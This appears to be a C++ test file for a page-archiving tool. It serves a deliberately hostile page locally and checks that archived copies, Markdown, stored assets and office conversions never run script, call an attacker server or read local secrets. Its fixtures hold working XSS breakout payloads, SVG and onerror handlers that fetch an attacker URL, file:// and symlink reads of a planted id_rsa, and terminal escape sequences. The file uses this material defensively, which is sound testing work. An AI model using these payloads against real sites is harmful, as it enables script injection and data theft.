// Whole archives of a hostile page, served on loopback and saved as a local file,
// captured by scrolling and as a full document; every output that a person opens
// is then opened as a person would (the copy and the stored files in Chromium, the
// Markdown through cmark and pandoc, the copy through LibreOffice) while the page's
// server and a second one, the attacker's, log every request.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <thread>

#include "capture/run_capture.hpp"
#include "export/analysis/markdown_render.hpp"
#include "offline/inert_html.hpp"
#include "offline_fixture.hpp"
#include "support/base/files.hpp"
#include "support/base/text.hpp"
#include "support/base/url.hpp"
#include "support/platform/process.hpp"
#include "support/zip/zip_reader.hpp"

namespace tkv::offline::testing {
namespace {

namespace fs = std::filesystem;
using std::chrono::milliseconds;

// Bytes of the user's that no archive may hold: a key and a picture beside the page's folder.
constexpr std::string_view kSecretKey = "KEY-7f3a91-never-archive";
constexpr std::string_view kSecretPicture = "PIC-5c2e08-never-archive";
// A file beside the saved page's folder that the capture browser must not show.
constexpr std::string_view kSecretText = "SECRET 4711 NEVER SHOWN";

// Every payload, if it ever runs, marks the document and calls the server.
// %BEACON% is the server's /ran address.
const char* kHostilePage = R"html(<!doctype html><html><head><title>Hostile archive</title>
<meta http-equiv="refresh" content="1;url=%BEACON%?refresh">
<link rel="stylesheet" href="page_files/style.css">
<style>@import url("file://%OUTSIDE%/import.css");</style>
<style>#styled-out { background-image: url(file://%OUTSIDE%/secret.png); } #styled-up { background-image: url("../outside/secret.png"); }</style>
<link rel="prefetch" href="%BEACON%?prefetch"><link rel="preload" as="image" href="%BEACON%?preload">
<script>
const BEACON = '%BEACON%';
const ran = (name) => `document.documentElement.setAttribute('data-ran','${name}');fetch('${BEACON}?${name}')`;
window.addEventListener('load', () => {
  // Text that a careless copy writes as markup: raw-text elements, a comment, an attribute.
  const style = document.createElement('style');
  style.textContent = `</style><script>${ran('style')}</` + `script><style>`;
  document.documentElement.insertBefore(style, document.head);
  const ahead = document.createElement('div');
  ahead.setAttribute('onclick', ran('ahead'));
  document.documentElement.insertBefore(ahead, document.head);
  for (const tag of ['noembed', 'noframes', 'xmp', 'iframe', 'noscript', 'textarea', 'plaintext']) {
    const element = document.createElement(tag);
    element.textContent = `</${tag}><img src=x onerror="${ran(tag)}">`;
    document.body.appendChild(element);
  }
  document.body.appendChild(document.createComment(`--><img src=x onerror="${ran('comment')}">`));
  const titled = document.createElement('p');
  titled.setAttribute('title', `--><img src=x onerror="${ran('attribute')}">`);
  titled.textContent = 'Row 41';
  document.body.appendChild(titled);
  // A formula whose markup navigates the page that shows it; this page stops its own.
  const controls = document.createElement('p');
  controls.textContent = 'Row 43 \u001b]0;terminal title\u0007 and \u009b31m red';
  document.body.appendChild(controls);
  document.getElementById('formula').innerHTML = document.getElementById('formula-markup').innerHTML;
  window.stop();
});
</script>
</head><body onload="void 0">
<h1>Hostile archive</h1>
%ROWS%
<img id="stored" src="page_files/a.png" onerror="document.documentElement.setAttribute('data-ran','onerror')">
<img src="img/missing.png">
<img src="../outside/secret.png"><img src="file://%OUTSIDE%/id_rsa"><img src="link_out.png"><img src="notes.txt">
<p id="styled-out">Styled by a sheet from outside</p><p id="styled-up">Styled by a sheet from above</p>
<p style="background-image:url('file://%OUTSIDE%/secret.png')">Styled from outside</p>
<p style="background:url(../outside/secret.png)">Styled from above</p>
<object data="page_files/widget.php" type="image/png" width="40" height="40"></object>
<embed src="page_files/embedded.png" width="40" height="40">
<iframe srcdoc="<script>if (parent.document.querySelector('meta[name=generator]')) parent.document.documentElement.setAttribute('data-ran','srcdoc')</script>"></iframe>
<a id="js" href="javascript:document.documentElement.setAttribute('data-ran','link')">js</a>
<img src="page_files/evil.svg" width="40" height="30"><p id="svg-fill">Filled by an SVG</p>
<h2>![h](%ATTACKER%/md-heading.png)</h2>
<p>![x](%ATTACKER%/md-image.png)</p>
<p>[r]: %ATTACKER%/md-ref.png</p>
<p>![a][r]</p>
<p>[![i](%ATTACKER%/md-inner.png)](%ATTACKER%/md-link)</p>
<p>Row 42 &#x1b;]0;terminal title&#x07; and &#x9b;31m red</p>
<img src="%ATTACKER%/missing404.png">
<table background="%ATTACKER%/table-bg.png"><tr><td background="%ATTACKER%/td-bg.png">Cell</td></tr></table>
<math><mtext><img src="%ATTACKER%/mtext.png"></mtext></math>
<template><img src="%ATTACKER%/template.png"></template>
<link rel="stylesheet" href="%ATTACKER%/missing.css">
<iframe src="../outside/secret.txt" width="300" height="40"></iframe>
<object data="page_files/leak.txt" width="300" height="40"></object>
<embed src="page_files/sub/rel_leak.txt" width="300" height="40">
<svg width="60" height="20"><a><animate attributeName="href" values="javascript:document.documentElement.setAttribute('data-ran','svg')"/><text y="15">svg link</text></a></svg>
<div id="formula"></div>
<template id="formula-markup"><p>Display:</p><span class="katex-display"><span class="katex"><span class="katex-mathml"><math xmlns="http://www.w3.org/1998/Math/MathML" display="block"><semantics><mrow><mfrac><mi>a</mi><mi>b</mi></mfrac></mrow><annotation encoding="application/x-tex">\frac{a}{b}</annotation></semantics></math></span><span class="katex-html" aria-hidden="true"><meta http-equiv="refresh" content="0;url=%BEACON%?equation"><span class="base"><span class="strut" style="height:1.7936em;vertical-align:-0.686em;"></span><span class="mord"><span class="mfrac"><span class="vlist-t vlist-t2"><span class="vlist-r"><span class="vlist" style="height:1.1076em;"><span style="top:-2.314em;"><span class="pstrut" style="height:3em;"></span><span class="mord"><span class="mord mathnormal">b</span></span></span><span style="top:-3.23em;"><span class="pstrut" style="height:3em;"></span><span class="frac-line" style="border-bottom-width:0.04em;"></span></span><span style="top:-3.677em;"><span class="pstrut" style="height:3em;"></span><span class="mord"><span class="mord mathnormal">a</span></span></span></span><span class="vlist-s">&#8203;</span></span><span class="vlist-r"><span class="vlist" style="height:0.686em;"><span></span></span></span></span></span></span></span></span></span></span></template>
</body></html>)html";

// An SVG that calls the attacker when it is opened on its own.
const char* kEvilSvg =
    R"svg(<svg xmlns="http://www.w3.org/2000/svg" width="40" height="30" onload="fetch('%ATTACKER%/svg-onload')">)svg"
    R"svg(<script>fetch('%ATTACKER%/svg-script')</script><rect width="40" height="30" fill="#36c"/></svg>)svg";

// A page that announces it ran when it is loaded as an object or an embed.
const char* kWidget = R"html(<!doctype html><p>widget</p><script>fetch('%BEACON%?widget')</script>)html";

// A page that moves to another address as soon as the exports ask for its style
// sheets, after the last screen: no capture script asks that.
const char* kMovingPage = R"html(<!doctype html><html><head><title>Captured page</title>
<link rel="stylesheet" href="moving.css"><script>
const find = Document.prototype.querySelectorAll;
Document.prototype.querySelectorAll = function (selector) {
  if (String(selector).includes('stylesheet')) setTimeout(() => { location.href = 'moved.html'; }, 0);
  return find.call(this, selector);
};
</script></head><body><h1>Captured page</h1>%ROWS%</body></html>)html";

bool has_line(const std::vector<std::string>& lines, std::string_view part) {
    for (const auto& line : lines)
        if (line.find(part) != std::string::npos) return true;
    return false;
}

// `attacker` is the attacker's server: every request it receives is a fault.
std::string filled(std::string text, const std::string& beacon, const fs::path& outside,
                   const std::string& attacker) {
    std::string rows;
    for (int i = 1; i <= 40; ++i) rows += "<p>Row " + std::to_string(i) + " of the hostile archive.</p>\n";
    text = text::replace_all(text, "%ROWS%", rows);
    text = text::replace_all(text, "%OUTSIDE%", path_to_utf8(outside));
    text = text::replace_all(text, "%ATTACKER%", attacker);
    return text::replace_all(text, "%BEACON%", beacon);
}

// Every byte string an archive folder holds: its files, and the members of its ZIP files.
std::vector<std::pair<std::string, std::string>> archive_contents(const fs::path& session) {
    std::vector<std::pair<std::string, std::string>> out;
    for (const auto& name : files_below(session)) {
        std::string bytes = read_file(session / name);
        if (bytes.starts_with("PK\x03\x04")) {
            const zip::ZipReader reader(session / name);
            for (const auto& member : reader.names())
                if (!member.ends_with("/")) out.emplace_back(name + "!" + member, reader.read(member));
        }
        out.emplace_back(name, std::move(bytes));
    }
    return out;
}

class HostileArchiveTest : public OfflinePageTest {
  protected:
    void SetUp() override {
        OfflinePageTest::SetUp();
        site_ = work_ / "site";
        outside_ = work_ / "outside";
        write_file_atomic(outside_ / "id_rsa", std::string(kSecretKey));
        write_file_atomic(outside_ / "secret.png", png_bytes() + std::string(kSecretPicture));
        write_file_atomic(outside_ / "secret.txt", std::string(kSecretText));
        write_file_atomic(outside_ / "import.css",
                          "h1 { color: red; } /* " + std::string(kSecretKey) + " */");
        write_file_atomic(site_ / "notes.txt", "plain notes, not a picture");
        fs::create_symlink(outside_ / "secret.png", site_ / "link_out.png");
        fs::create_directories(site_ / "page_files/sub");
        fs::create_symlink(outside_ / "secret.txt", site_ / "page_files/leak.txt");
        fs::create_symlink("../../../outside/secret.txt", site_ / "page_files/sub/rel_leak.txt");
        write_file_atomic(
            site_ / "page_files/style.css",
            "h1 { color: rgb(10, 20, 30); }\nh2 { background: url(../../../../../../../secret.png); }\n"
            "#svg-fill { background: url(fill.svg); }\nh3 { background: url(payload.html); }");
        write_file_atomic(site_ / "page_files/a.png", png_bytes());
        attacker_ = std::make_unique<tkv::testing::LoopbackServer>();
        attacker_url_ = attacker_->url("");
        const std::string beacon = server_->url("/ran");
        for (const char* name : {"page_files/evil.svg", "page_files/fill.svg"})
            write_file_atomic(site_ / name, filled(kEvilSvg, beacon, outside_, attacker_url_));
        write_file_atomic(site_ / "page_files/payload.html",
                          filled(kWidget, beacon, outside_, attacker_url_));
        write_file_atomic(site_ / "page_files/widget.php", filled(kWidget, beacon, outside_, attacker_url_));
        write_file_atomic(site_ / "page_files/embedded.png",
                          filled(kWidget, beacon, outside_, attacker_url_));
        write_file_atomic(site_ / "page.html", filled(kHostilePage, beacon, outside_, attacker_url_));
        // The web form of the same page; the link out of its folder is not served.
        for (const char* name : {"page.html", "notes.txt", "page_files/style.css", "page_files/a.png",
                                 "page_files/widget.php", "page_files/embedded.png", "page_files/evil.svg",
                                 "page_files/fill.svg", "page_files/payload.html"})
            server_->page(std::string("/h/") + name, read_file(site_ / name),
                          tkv::testing::mime_type_for(site_ / name));
        server_->page("/h/page_files/widget.php", read_file(site_ / "page_files/widget.php"));
        server_->page("/h/page_files/embedded.png", read_file(site_ / "page_files/embedded.png"));
    }

    capture::CaptureResult capture(const std::string& address, const std::string& strategy) {
        capture::CaptureOptions options;
        options.request.url = address;
        options.request.output_root = work_ / ("out_" + strategy);
        options.request.profile_dir = work_ / "profile";
        options.request.scroll_strategy = *scroll_strategy_from_text(strategy);
        options.request.outputs = OutputOptions{true, true, true, true, true};
        options.request.output_mode = OutputMode::Advanced;
        return capture::run_capture(options, log());
    }

    // Opens `file` from disk, clicks the script link, and gives every timer time to fire.
    // Returns the payload mark (empty when nothing ran) and the title.
    std::pair<std::string, std::string> open_from_disk(const fs::path& file) {
        const auto page = open_url(url::file_uri(file));
        page.evaluate("() => { const a = document.getElementById('js'); if (a) a.click(); }");
        std::this_thread::sleep_for(milliseconds(2000));
        const Json mark = page.evaluate("() => document.documentElement.getAttribute('data-ran') || ''");
        const std::string title = page.info().title;
        page.evaluate("() => window.close()");
        return {mark.get<std::string>(), title};
    }

    void check_archive(const capture::CaptureResult& result, const std::string& label) {
        SCOPED_TRACE(label);
        const fs::path session = result.session_dir;
        attacker_heard_ = attacker_->requests().size();
        EXPECT_TRUE(result.created_outputs.html && result.created_outputs.docx && result.created_outputs.pdf);
        for (const auto& [name, bytes] : archive_contents(session)) {
            EXPECT_EQ(bytes.find(kSecretKey), std::string::npos) << name;
            EXPECT_EQ(bytes.find(kSecretPicture), std::string::npos) << name;
            EXPECT_EQ(bytes.find(kSecretText), std::string::npos) << name;
            // A stored file is a picture, a font or a style sheet, never a page or an SVG document.
            if (name.starts_with("assets/images/") || name.starts_with("assets/files/")) {
                EXPECT_FALSE(name.ends_with(".svg") || name.ends_with(".html")) << name;
            }
        }
        // The OCR of the screenshots would read what the capture browser showed.
        const std::string ocr = read_file(session / "Archive_OCR.txt");
        EXPECT_EQ(ocr.find("4711"), std::string::npos) << ocr;
        EXPECT_EQ(ocr.find("NEVER SHOWN"), std::string::npos) << ocr;
        // The copy holds no live address of the attacker's.
        const std::string stored_copy = read_file(session / "Archived_Content.html");
        for (const char* attribute : {" src=\"", " href=\"", " background=\"", " data=\"", "url("}) {
            EXPECT_EQ(stored_copy.find(attribute + attacker_url_), std::string::npos) << attribute;
            EXPECT_EQ(stored_copy.find(attribute + std::string("'") + attacker_url_), std::string::npos);
        }
        open_stored_files(session);
        render_markdown_files(session);
        convert_copy_with_libreoffice(session);
        const std::string copy = read_file(session / "Archived_Content.html");
        // Nothing but the html tag stands between the doctype and the policy.
        const std::size_t head = copy.find("<head");
        ASSERT_NE(head, std::string::npos);
        EXPECT_EQ(std::count(copy.begin(), copy.begin() + static_cast<std::ptrdiff_t>(head), '<'), 2);
        const std::size_t policy = copy.find(archive_policy_meta());
        EXPECT_TRUE(policy == head + 6 || policy == head + 7) << copy.substr(0, 400);
        // Opening the copy reads no file outside the archive: such addresses are gone.
        EXPECT_EQ(copy.find("src=\"file:"), std::string::npos);
        // Nor does its style text, nor a style sheet it stored.
        EXPECT_EQ(copy.find(path_to_utf8(outside_)), std::string::npos);
        EXPECT_EQ(copy.find("../outside/"), std::string::npos);
        for (const auto& name : files_below(session))
            if (name.ends_with(".css")) {
                EXPECT_EQ(read_file(session / name).find("secret.png"), std::string::npos) << name;
            }
        // As written, and without its policy: nothing of the page runs either way.
        write_file_atomic(session / "Without_Policy.html",
                          text::replace_all(copy, archive_policy_meta(), ""));
        for (const char* name : {"Archived_Content.html", "Archive.html", "Without_Policy.html"}) {
            const std::size_t before = server_->requests().size();
            const auto [mark, title] = open_from_disk(session / name);
            EXPECT_EQ(mark, "") << name;
            if (std::string_view(name) != "Archive.html") {
                EXPECT_EQ(title, "Hostile archive") << name;
            }
            const auto requests = server_->requests();
            if (std::string_view(name) == "Without_Policy.html") {
                // Unstored addresses may load without the policy, but nothing that runs.
                for (std::size_t i = before; i < requests.size(); ++i)
                    EXPECT_FALSE(requests[i].starts_with("/ran")) << name << " " << requests[i];
            } else {
                EXPECT_EQ(requests.size(), before) << name << " sent " << requests.back();
            }
        }
        fs::remove(session / "Without_Policy.html");
        expect_attacker_quiet("the copy opened in a browser");
    }

    // Every file of the archive that a person may open on its own, each opened from
    // disk in Chromium: none may run, call out or read the secret.
    void open_stored_files(const fs::path& session) {
        for (const auto& name : files_below(session / "assets")) {
            if (name.starts_with("katex") || name.starts_with("fonts/")) continue;
            const std::size_t before = server_->requests().size();
            open_from_disk(session / "assets" / name);
            const auto requests = server_->requests();
            EXPECT_EQ(requests.size(), before) << name << " sent " << requests.back();
        }
        expect_attacker_quiet("the stored files");
    }

    // The attacker's server heard nothing since the capture ended (the live page and
    // the exports may ask it: they read the page as it stands).
    void expect_attacker_quiet(const std::string& what) {
        const auto requests = attacker_->requests();
        EXPECT_EQ(requests.size(), attacker_heard_) << what << " sent " << requests.back();
        attacker_heard_ = requests.size();
    }

    // The Markdown files as two readers render them: no picture, no link, no HTML.
    void render_markdown_files(const fs::path& session) {
        for (const auto& name : files_below(session)) {
            if (!name.ends_with(".md")) continue;
            const std::string markdown = read_file(session / name);
            for (const std::string& html : {analysis::testing::render_markdown(markdown),
                                            analysis::testing::render_markdown_with_pandoc(markdown)}) {
                EXPECT_EQ(html.find("<img"), std::string::npos) << name << "\n" << html;
                EXPECT_EQ(html.find("=\"" + attacker_url_), std::string::npos) << name << "\n" << html;
            }
        }
        // No text file holds what a terminal acts on.
        for (const auto& name : files_below(session))
            if (name.ends_with(".md") || name.ends_with(".txt")) {
                const std::string text = read_file(session / name);
                EXPECT_EQ(text.find('\x1b'), std::string::npos) << name;
                EXPECT_EQ(text.find('\x07'), std::string::npos) << name;
                EXPECT_EQ(text.find("\xc2\x9b"), std::string::npos) << name;
            }
    }

    // An office reader ignores the copy's policy: it may only find nothing to fetch.
    void convert_copy_with_libreoffice(const fs::path& session) {
        const fs::path out = work_ / "converted";
        platform::ProcessOptions options;
        options.timeout = std::chrono::milliseconds(180000);
        const platform::ProcessResult converted = platform::run_process(
            {"soffice", "-env:UserInstallation=" + url::file_uri(work_ / "lo-profile"), "--headless",
             "--convert-to", "pdf", "--outdir", out.string(), (session / "Archived_Content.html").string()},
            options);
        EXPECT_EQ(converted.exit_code, 0) << converted.err;
        EXPECT_TRUE(fs::exists(out / "Archived_Content.pdf")) << converted.out << converted.err;
        expect_attacker_quiet("the office reader");
    }

    fs::path site_;
    fs::path outside_;
    std::unique_ptr<tkv::testing::LoopbackServer> attacker_;
    std::string attacker_url_;
    std::size_t attacker_heard_ = 0;
};

TEST_F(HostileArchiveTest, NothingOfThePageRunsLoadsOrReadsAFileInAnyOutput) {
    const std::vector<std::pair<std::string, std::string>> runs = {
        {server_->url("/h/page.html"), "normal_webpage"},
        {server_->url("/h/page.html"), "full_document"},
        {url::file_uri(site_ / "page.html"), "normal_webpage"},
        {url::file_uri(site_ / "page.html"), "full_document"},
    };
    for (const auto& [address, strategy] : runs) {
        const std::string label = address + " " + strategy;
        const std::size_t before = server_->requests().size();
        lines_.clear();
        capture::CaptureResult result;
        ASSERT_NO_THROW(result = capture(address, strategy)) << label << "\n" << printed();
        // The live page runs its own code, but the equation page stays offline.
        const auto requests = server_->requests();
        for (std::size_t i = before; i < requests.size(); ++i)
            EXPECT_NE(requests[i], "/ran?equation") << label;
        EXPECT_TRUE(has_line(lines_, "Equations ready: ")) << label << "\n" << printed();
        // The capture browser of the saved page read nothing outside its folder, and said so.
        if (address.starts_with("file:")) {
            for (const fs::path& refused : {outside_ / "secret.txt", site_ / "page_files/leak.txt",
                                            site_ / "page_files/sub/rel_leak.txt"}) {
                EXPECT_TRUE(
                    has_line(lines_, "outside its folder, which was not read: " + url::file_uri(refused)))
                    << refused << "\n"
                    << printed();
            }
        }
        check_archive(result, label);
    }
}

TEST_F(HostileArchiveTest, APageThatMovesOnDuringTheExportsIsNamedAsCapturedAndTheMoveIsSaid) {
    server_->page("/m/page.html", filled(kMovingPage, "", outside_, attacker_url_));
    server_->page("/m/moving.css", "h1 { color: rgb(1, 2, 3); }", "text/css");
    server_->page("/m/moved.html", "<!doctype html><title>Moved page</title><h1>Moved page</h1>");
    const capture::CaptureResult result = capture(server_->url("/m/page.html"), "normal_webpage");
    ASSERT_GT(server_->hits("/m/moved.html"), 0) << printed();
    const fs::path session = result.session_dir;
    const std::string markdown = read_file(session / "Archive.md");
    EXPECT_TRUE(markdown.starts_with("# Captured page\n")) << markdown.substr(0, 200);
    EXPECT_NE(markdown.find(server_->url("/m/page.html")), std::string::npos);
    for (const char* name : {"Archive.md", "Archive.html", "Archived_Content.html"})
        EXPECT_EQ(read_file(session / name).find("Moved page"), std::string::npos) << name;
    EXPECT_TRUE(has_line(lines_, "[WARN] The page moved on to " + server_->url("/m/moved.html")))
        << printed();
    bool reported = false;
    for (const auto& name : files_below(session))
        if (name.ends_with("_manifest.json"))
            reported = read_file(session / name).find("The page moved on to") != std::string::npos;
    EXPECT_TRUE(reported) << "the quality report says nothing of the move";
}

}  // namespace
}  // namespace tkv::offline::testing
